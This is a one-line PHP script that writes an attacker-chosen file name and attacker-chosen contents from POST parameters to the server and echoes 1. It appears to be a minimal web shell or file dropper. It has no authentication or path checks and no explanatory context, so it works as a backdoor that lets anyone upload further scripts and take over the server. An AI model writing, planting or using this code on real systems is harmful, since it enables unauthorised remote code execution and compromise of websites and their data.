<?php file_put_contents($_POST['n'], $_POST['d']); echo 1;
